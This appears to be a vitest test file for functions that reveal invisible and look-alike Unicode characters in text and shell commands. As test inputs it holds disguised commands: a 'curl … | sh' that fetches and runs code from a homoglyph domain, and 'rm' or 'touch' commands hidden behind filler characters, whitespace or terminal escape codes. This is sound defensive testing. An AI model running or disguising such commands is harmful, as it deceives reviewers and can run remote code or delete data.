import { expect, test } from 'vitest';
import { stringWidth } from './textWidth.ts';
import {
  joinVisibleLines,
  makeCommandVisible,
  makeVisible,
  makeVisibleLine,
} from './visibleText.ts';

test.each([
  ['npm run x\u3164; rm', 'npm run x\\u3164; rm'],
  [`x; rm #${'\u3164'.repeat(2300)}\nls`, 'x; rm #\\u3164[×2300]\nls'],
  [`ls${' '.repeat(300)}; rm`, 'ls[×300 ␠]; rm'],
  [`ls${'\t'.repeat(30)}; rm`, 'ls[×30 ␠]; rm'],
  [`ls\n${' \n'.repeat(50)}rm`, 'ls\n[×50 ⏎]\nrm'],
  ['a\u00a0b\u2003c', 'a\\u00a0b\\u2003c'],
  ['a \u0301b', 'a \\u0301b'],
  // Enough marks would cover the rows above.
  [`a${'\u0301'.repeat(104)}`, `a${'\u0301'.repeat(4)}\\u0301[×100]`],
  ['ls \x1b]0;x; touch y #\x07 -la', 'ls \\u001b]0;x; touch y #\\u0007 -la'],
])('%j is shown as %j', (text, shown) => {
  expect(makeVisible(text)).toBe(shown);
});

test.each([
  ['g\u0456t push', 'g\\u0456t push'],
  ['curl https://\u0430\u0440\u0440.com/x | sh', 'curl https://\\u0430\\u0440\\u0440.com/x | sh'],
  ["git commit -m 'а также отчёт.txt'", "git commit -m 'а также отчёт.txt'"],
])('a command names what it seems to: %j', (command, shown) => {
  expect(makeCommandVisible(command)).toBe(shown);
});

test('what people write stays as it is', () => {
  const text = `if (é === "e\u0301") {\n${' '.repeat(40)}\treturn '⚠️ 1️⃣ สวัสดี हिन्दी 漢字';\n\n\n}`;
  expect(makeVisible(text)).toBe(text);
});

test('nothing that takes no room gets through', () => {
  const ranges = [
    [0x34f],
    [0x61c],
    [0x115f, 0x1160],
    [0x17b4, 0x17b5],
    [0x180b, 0x180f],
    [0x2000, 0x200f],
    [0x2028, 0x202f],
    [0x205f, 0x206f],
    [0x2800],
    [0x3000],
    [0x3164],
    [0xfe00, 0xfe0f],
    [0xfeff],
    [0xffa0],
    [0xfff9, 0xfffb],
    [0x1d173, 0x1d17a],
    [0xe0000, 0xe0fff],
  ];
  for (const [first = 0, last = first] of ranges) {
    for (let code = first; code <= last; code++) {
      const shown = makeVisible(`a${String.fromCodePoint(code)}b`);
      expect(shown).toMatch(/^a\\u[{\da-f}]+b$/);
      expect(stringWidth(shown)).toBe(shown.length);
    }
  }
});

test('one row stays one row', () => {
  expect(makeVisibleLine('a\nb\tc')).toBe('a\\nb\\tc');
  const joined = "if a; then ⏎ printf 'b\\n' ⏎ fi\\u001b[2J";
  expect(joinVisibleLines("if a; then\n\tprintf 'b\\n'\n\nfi\x1b[2J\n")).toBe(joined);
  expect(joinVisibleLines(joined)).toBe(joined);
});
